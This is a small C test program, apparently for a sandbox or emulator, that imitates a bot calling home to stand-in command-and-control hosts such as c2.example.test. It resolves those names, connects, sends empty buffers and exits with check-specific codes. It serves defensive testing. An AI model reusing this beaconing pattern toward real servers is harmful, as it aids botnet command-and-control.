// A bot calling home: names resolve to made-up addresses, connections to
// outside addresses succeed at the machine's sink, sends are swallowed, and
// the first receive meets the end of the closed network (event 54 naming
// recv). A failed check exits at once with its bit; the run must not reach
// the end of start.
#include <winsock2.h>
#include <windows.h>

static void Check(int holds, UINT bit) {
    if (!holds)
        ExitProcess(bit);
}

static u_long AddressOf(const struct hostent* host) {
    if (!host || host->h_addrtype != AF_INET || host->h_length != 4 || !host->h_addr_list[0])
        return 0;
    return *(const u_long*)host->h_addr_list[0];
}

static int Connects(u_long address, u_short port) {
    SOCKET s = socket(AF_INET, SOCK_STREAM, IPPROTO_TCP);
    struct sockaddr_in to;
    to.sin_family = AF_INET;
    to.sin_port = htons(port);
    to.sin_addr.s_addr = address;
    return s != INVALID_SOCKET && connect(s, (struct sockaddr*)&to, sizeof to) == 0 ? (int)s : 0;
}

static char buffer[0x10000];

void start(void) {
    WSADATA data;
    Check(WSAStartup(MAKEWORD(2, 2), &data) == 0 && data.wVersion == MAKEWORD(2, 2), 0x1);
    const u_long first = AddressOf(gethostbyname("c2.example.test"));
    Check(first == htonl(0x0A010001), 0x2);
    const u_long second = AddressOf(gethostbyname("update.example.test"));
    Check(second == htonl(0x0A010002), 0x4);
    Check(AddressOf(gethostbyname("C2.Example.TEST")) == first, 0x8);

    const SOCKET outside = (SOCKET)Connects(inet_addr("203.0.113.5"), 80);
    Check(outside != 0, 0x10);
    const SOCKET resolved = (SOCKET)Connects(second, 443);
    Check(resolved != 0, 0x20);
    Check(send(outside, buffer, 100, 0) == 100, 0x40);
    Check(send(resolved, buffer, sizeof buffer, 0) == 0x8000, 0x80);
    recv(outside, buffer, sizeof buffer, 0);
    ExitProcess(0x100);
}
